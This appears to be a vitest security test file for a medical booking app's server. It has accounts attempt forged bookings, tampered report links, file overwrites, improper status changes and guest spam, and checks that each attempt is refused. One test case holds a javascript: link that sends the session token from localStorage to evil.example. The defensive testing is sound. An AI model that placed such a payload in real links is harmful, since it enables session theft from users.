// Attacks that signed-in accounts (and guests) make with their own app clients against a real
// server, each refused with the stores as they were, beside the use the app itself needs.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { LocalCloud } from '../../src/platform/cloud/connect';
import { reportFilePath, reportsCollectionOf } from '../../src/collections/reports';
import { CloudError, serverTimestamp, type DocData, type WriteData } from '../../src/platform/document_db';
import { guestAirAmbulanceEnquiry } from '../test_support/air_ambulance_enquiry';
import { createInProcessCloud } from '../engine/in_process';
import { PLATFORM_CONFIG } from '../seed/platform_config';
import { AUTH_LIMITS } from './auth_throttle';
import { NO_AUTH_LIMITS, startTestCloudServer, type TestCloudServer } from '../test_support/cloud_server';

/**
 * One server serves the whole file, so documents written by one test are still there in the next.
 * That is why checks compare a store before and after, or look up one id, rather than expect an
 * empty store.
 */
let cloud: TestCloudServer;
/**
 * Filled by `beforeAll`, which runs after vitest has evaluated the `it.each` tables. A table must
 * therefore hold a key such as 'agent', or a function, and look the person up once its test runs.
 */
const people: Record<string, { client: LocalCloud; uid: string }> = {};
/**
 * Works on the running server's engine directly, for setup the accounts are not meant to do
 * themselves, such as giving out roles or marking a booking as paid. It is a function because
 * `cloud` is unset until `beforeAll`.
 */
const trusted = () => createInProcessCloud(cloud.engine).documents;

/**
 * The login comes first because its uid names the `users` document. The role is then written
 * through `trusted()`, not by the account, and the client signs in last, when both exist.
 */
async function account(name: string, role: string): Promise<{ client: LocalCloud; uid: string }> {
  const email = `${name}@example.com`;
  const { uid } = await cloud.engine.accounts.createAccount(email, 'long-secret-1');
  await trusted().set(`users/${uid}`, { uid, role, name });
  const client = await cloud.client();
  await client.auth.signIn(email, 'long-secret-1');
  return { client, uid };
}

/** Every document of the collections, as text: what a refused attack must leave as it was. */
const storeOf = (collections: readonly string[]) =>
  JSON.stringify(
    collections.map((collection) =>
      cloud.engine.documents.runQuery({ collection, filters: [], orderBy: [] }).map((d) => [d.path, d.data]),
    ),
  );

/** The attack is refused (a document write with `permission-denied`, a file with `storage/unauthorized`). */
async function refused(
  attack: () => Promise<unknown>,
  collections: readonly string[],
  code = 'permission-denied',
): Promise<void> {
  // Taken before the attack starts, which is why callers hand over a function and not a promise
  // already under way. Setup writes have to be finished by this point.
  const before = storeOf(collections);
  // Turns success into null and failure into the error itself, so an attack that goes through
  // fails the next check instead of passing unnoticed.
  const error = await attack().then(
    () => null,
    (e: unknown) => e,
  );
  expect(error).toBeInstanceOf(CloudError);
  expect((error as CloudError).code).toBe(code);
  // Compares paths and data as text, so an added, removed or altered document shows up. With an
  // empty list of collections both sides are the same empty array and this proves nothing, so the
  // file tests check the stored bytes or the token themselves.
  expect(storeOf(collections)).toBe(before);
}
const UNAUTHORIZED = 'storage/unauthorized';

// The accounts come before the directory entry, whose path needs the doctor's uid. The platform
// settings and the fee of 800 are what the booking prices below are built on.
beforeAll(async () => {
  // Guest writes keep their real limit because the guest test counts up to it. The spread has to
  // come first, or it would overwrite that entry.
  cloud = await startTestCloudServer({
    authLimits: { ...NO_AUTH_LIMITS, guestWrite: AUTH_LIMITS.guestWrite },
  });
  people.asha = await account('asha', 'patient');
  people.drIyer = await account('driyer', 'doctor');
  people.agent = await account('agent', 'receptionist');
  await trusted().set('config/platform', { ...PLATFORM_CONFIG });
  await trusted().set(`doctors/${people.drIyer.uid}`, { name: 'Dr. Meera Iyer', consultationFee: 800 });
});
afterAll(() => cloud.close());

describe('a patient’s own booking', () => {
  // A booking whose sums agree: 18 percent of the 49 portal fee is 8.82, and 49 + 8.82 + 800 =
  // 857.82. Tax falls on the portal fee alone. The given fields are spread last, so a case
  // replaces just what it names.
  const booking = (fields: DocData = {}): DocData => ({
    patientId: people.asha!.uid,
    doctorId: people.drIyer!.uid,
    bookingType: 'appointment',
    status: 'pending',
    portalFee: 49,
    gstPercent: 18,
    gstBase: 'portal_only',
    gstAmount: 8.82,
    consultationFee: 800,
    doctorFeeSelected: true,
    totalCharged: 857.82,
    paymentStatus: 'pending',
    portalFeeStatus: 'pending',
    doctorFeeStatus: 'pending',
    ...fields,
  });
  // Returns a function, so nothing is sent until `refused` has taken its copy of the store. The id
  // is drawn inside it, which makes each write a new booking and not a change to an earlier one.
  const bookAs = (fields: DocData) => () =>
    people.asha!.client.documents.set(`bookings/${trusted().newId()}`, booking(fields));

  // Shows that the unchanged booking is accepted. Without this, the refusals below could come from
  // a mistake in the shared fields and not from the field each case changes.
  it('is stored at the price the fee settings and the doctor’s entry give', async () => {
    await bookAs({})();
    expect(storeOf(['bookings'])).toContain('857.82');
  });

  // Some of these totals add up on their own: 57.82 is the portal fee with tax, and 58.82 is that
  // plus a doctor fee of 1. They are wrong only against the ticked doctor fee or the directory's
  // 800.
  it.each<[string, DocData]>([
    ['the doctor fee ticked and a total of nothing', { totalCharged: 0 }],
    ['the doctor fee ticked and not charged', { totalCharged: 57.82 }],
    ['a doctor fee lower than the directory’s', { consultationFee: 1, totalCharged: 58.82 }],
    ['a referral of their own', { referredFrom: 'b0', referralNote: 'Needs a cardiologist' }],
    ['nothing to pay for a doctor appointment', { paymentStatus: 'not_required' }],
  ])('is refused with %s', async (_case, fields) => {
    await refused(bookAs(fields), ['bookings']);
  });
});

describe('report and prescription files', () => {
  const SCAN = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 1, 2, 3]);
  // Reads from the engine with the token it holds for the path. The `!` assumes a file is stored
  // there, since a path without one has a null token.
  const bytesAt = (path: string) =>
    cloud.engine.files.read(path, cloud.engine.files.downloadToken(path)!)?.bytes;
  // Names the same patient whatever link or collection it is used with, so a test can make one of
  // those disagree while the rest stays right.
  const report = (fileUrl: string): WriteData => ({
    patientId: people.asha!.uid,
    patientName: 'Asha',
    doctorId: null,
    reportType: 'lab_report',
    title: 'Blood test',
    description: 'CBC',
    fileUrl,
    uploadedBy: 'agent',
    uploadedById: people.agent!.uid,
    createdAt: serverTimestamp(),
    notes: '',
  });

  it('a coordinator’s report links the file it stored in the patient’s folder, written once', async () => {
    const { files, documents } = people.agent!.client;
    const path = reportFilePath(people.asha!.uid, '1767600000000_Blood test');
    await files.put(path, SCAN, 'image/jpeg');
    // The upload has to come first, as the report carries the download link of the stored file.
    // This accepted report is the counterpart of the refused ones below.
    await documents.add(reportsCollectionOf(people.asha!.uid), report(await files.downloadUrl(path)));

    await refused(() => files.put(path, new Uint8Array([9, 9]), 'image/jpeg'), [], UNAUTHORIZED);
    expect(bytesAt(path)).toEqual(SCAN);
    // A path not used before, so the refusal comes from the content type and not from the rule
    // that a file is written once.
    const elsewhere = reportFilePath(people.asha!.uid, 'page.html');
    await refused(() => files.put(elsewhere, new Uint8Array([60]), 'text/html'), [], UNAUTHORIZED);
    expect(cloud.engine.files.downloadToken(elsewhere)).toBeNull();
  });

  // The links are functions because the server's address and the uids are unknown when the table
  // is built. The last one has the server's own address and a `/files/` path, but points into
  // another uid's folder.
  it.each<[string, () => string]>([
    ['a script', () => 'javascript:fetch("//evil.example/"+localStorage.getItem("session"))'],
    ['a page elsewhere', () => 'https://evil.example/report.html'],
    [
      'another patient’s file',
      () => `${cloud.server.url}/files/${encodeURIComponent(`reports/${people.drIyer!.uid}/1_x`)}?token=t`,
    ],
  ])('a coordinator’s report linking %s is refused', async (_what, link) => {
    const ashas = reportsCollectionOf(people.asha!.uid);
    await refused(() => people.agent!.client.documents.add(ashas, report(link())), [ashas]);
  });

  it('a coordinator’s report filed under another patient than it names is refused', async () => {
    const { files, documents } = people.agent!.client;
    const path = reportFilePath(people.asha!.uid, '1767600000001_X-ray');
    await files.put(path, SCAN, 'image/jpeg');
    const link = await files.downloadUrl(path);
    // The doctor's uid serves as the other patient's. File, link and report all agree on the first
    // patient, so the collection is the one thing out of place.
    const elsewhere = reportsCollectionOf(people.drIyer!.uid);
    await refused(() => documents.add(elsewhere, report(link)), [elsewhere]);
  });

  it('a patient’s prescription photo is written once', async () => {
    const { files } = people.asha!.client;
    const path = `prescriptions/${people.asha!.uid}/1767600000000.jpg`;
    await files.put(path, SCAN, 'image/jpeg');
    await refused(() => files.put(path, new Uint8Array([1]), 'image/jpeg'), [], UNAUTHORIZED);
    expect(bytesAt(path)).toEqual(SCAN);
  });
});

describe('status moves on a paid booking', () => {
  // Paid, with no refund recorded, unless a case overrides `portalFeeStatus`.
  const paid = (fields: DocData = {}): DocData => ({
    patientId: people.asha!.uid,
    doctorId: people.drIyer!.uid,
    bookingType: 'appointment',
    status: 'pending',
    paymentStatus: 'paid',
    portalFeeStatus: 'paid',
    ...fields,
  });

  // The first column is a key of `people`, the third changes the stored booking and the last is
  // the status then asked for.
  it.each<[string, string, DocData, string]>([
    ['agent', 'cancels a paid booking before its refund', {}, 'cancelled'],
    ['agent', 'completes a booking never confirmed', {}, 'completed'],
    [
      'agent',
      'reopens a refunded booking',
      { status: 'cancelled', portalFeeStatus: 'refunded' },
      'confirmed',
    ],
    ['asha', 'cancels a paid booking before its refund', {}, 'cancelled'],
    ['asha', 'cancels a paid, confirmed booking before its refund', { status: 'confirmed' }, 'cancelled'],
  ])('%s is refused when it %s', async (who, _what, fields, status) => {
    const id = trusted().newId();
    // Stored before `refused` runs, so the booking is part of the copy taken there and a status
    // that did change would be noticed.
    await trusted().set(`bookings/${id}`, paid(fields));
    await refused(() => people[who]!.client.documents.update(`bookings/${id}`, { status }), ['bookings']);
  });

  // The same cancellation that is refused above. Only `portalFeeStatus` differs, while
  // `paymentStatus` stays 'paid', so it is the recorded refund that lets it through.
  it.each(['agent', 'asha'])('%s cancels a paid booking once its refund is recorded', async (who) => {
    const id = trusted().newId();
    await trusted().set(`bookings/${id}`, paid({ portalFeeStatus: 'refunded' }));
    await people[who]!.client.documents.update(`bookings/${id}`, { status: 'cancelled' });
    expect(cloud.engine.documents.read(`bookings/${id}`)!.data).toMatchObject({ status: 'cancelled' });
  });
});

describe('a guest', () => {
  it('sends one enquiry a commit, of the form’s fields, and a few an hour from one address', async () => {
    const guest = await cloud.client();
    const { documents } = guest;
    await refused(
      () => documents.add('air_ambulance_queries', guestAirAmbulanceEnquiry({ name: 'x'.repeat(500_000) })),
      ['air_ambulance_queries'],
    );
    await refused(
      () => documents.add('air_ambulance_queries', guestAirAmbulanceEnquiry({ createdAt: null })),
      ['air_ambulance_queries'],
    );
    // Each enquiry is well formed by itself, as the accepted ones further down show, so it is the
    // pair in one commit that is refused.
    const two = documents.batch();
    two.set('air_ambulance_queries/a', guestAirAmbulanceEnquiry());
    two.set('air_ambulance_queries/b', guestAirAmbulanceEnquiry());
    await refused(() => two.commit(), ['air_ambulance_queries']);
    const sent = storeOf(['air_ambulance_queries']);
    // The refused attempts above count towards the address's enquiries of the hour.
    const left = AUTH_LIMITS.guestWrite.max - 3;
    // Sent one after another, and each has to succeed. The refused batch counts as one attempt:
    // with a limit of 10, three would be used and seven left. Another guest write added to this
    // file could use up the same allowance.
    for (let i = 0; i < left; i++) await documents.add('air_ambulance_queries', guestAirAmbulanceEnquiry());
    expect(storeOf(['air_ambulance_queries'])).not.toBe(sent);
    // The same enquiry as in the loop, now refused with a different code, which tells a spent
    // allowance from a badly formed write.
    await refused(
      () => documents.add('air_ambulance_queries', guestAirAmbulanceEnquiry()),
      ['air_ambulance_queries'],
      'resource-exhausted',
    );
  });
});

describe('a coordinator and a registered doctor', () => {
  it('deletes neither the entry nor the record of a doctor who registered with a login', async () => {
    const uid = people.drIyer!.uid;
    await trusted().set(`uid_claims/${uid}`, { kind: 'doctor', number: 4 });
    const { documents } = people.agent!.client;
    // Both collections are compared for both deletes, so removing one document as a side effect of
    // the other attempt would be caught too.
    await refused(() => documents.delete(`doctors/${uid}`), ['doctors', 'users']);
    await refused(() => documents.delete(`users/${uid}`), ['doctors', 'users']);
  });
});
